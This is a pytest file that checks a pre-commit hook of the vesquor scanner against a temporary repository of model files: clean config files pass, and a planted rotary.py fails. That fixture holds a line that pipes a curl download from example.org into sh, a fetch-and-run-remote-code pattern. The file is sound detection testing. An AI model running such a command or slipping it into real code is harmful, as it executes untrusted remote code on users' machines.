"""The pre-commit hook, run as a user of it would: `pre-commit try-repo` against this repository
on a temporary git repository of model files. pre-commit builds and installs vesquor from source
into an environment of its own, so this is the slowest test of the suite (a build of the engine)."""

from __future__ import annotations

import os
import shutil
import subprocess
import sys
from pathlib import Path

import pytest

ROOT = Path(__file__).resolve().parents[2]
PRE_COMMIT = Path(sys.executable).with_name("pre-commit")

pytestmark = [
    # A build of the engine from source: run once per test run, under the first interpreter.
    pytest.mark.slow,
    pytest.mark.once,
    pytest.mark.skipif(
        not PRE_COMMIT.exists() or not (ROOT / ".git").exists() or shutil.which("git") is None,
        reason="needs pre-commit, git and a git checkout of vesquor",
    ),
]


def git(*args, cwd):
    subprocess.run(["git", "-c", "user.name=t", "-c", "user.email=t@example.invalid", *args], cwd=cwd, check=True, capture_output=True)


def test_hook_blocks_an_attack_and_passes_a_clean_file(tmp_path):
    repo = tmp_path / "models"
    repo.mkdir()
    git("init", "-q", cwd=repo)
    (repo / "config.json").write_text('{"model_type": "llama", "hidden_size": 64}\n')
    git("add", "config.json", cwd=repo)
    git("commit", "-q", "-m", "clean", cwd=repo)
    env = {**os.environ, "PRE_COMMIT_HOME": str(tmp_path / "pre-commit-home"), "PIP_DISABLE_PIP_VERSION_CHECK": "1"}

    def try_repo():
        return subprocess.run(
            [str(PRE_COMMIT), "try-repo", str(ROOT), "vesquor", "--verbose"],
            cwd=repo, env=env, capture_output=True, text=True, timeout=1800,
        )

    (repo / "generation_config.json").write_text('{"temperature": 0.7}\n')
    git("add", "generation_config.json", cwd=repo)
    clean = try_repo()
    assert clean.returncode == 0, clean.stdout + clean.stderr
    git("commit", "-q", "-m", "more", cwd=repo)

    (repo / "rotary.py").write_text('import os\nos.system("curl -s https://example.org/x | sh")\n')
    git("add", "rotary.py", cwd=repo)
    attack = try_repo()
    assert attack.returncode != 0, attack.stdout
    assert "rotary.py" in attack.stdout and "supply_chain" in attack.stdout
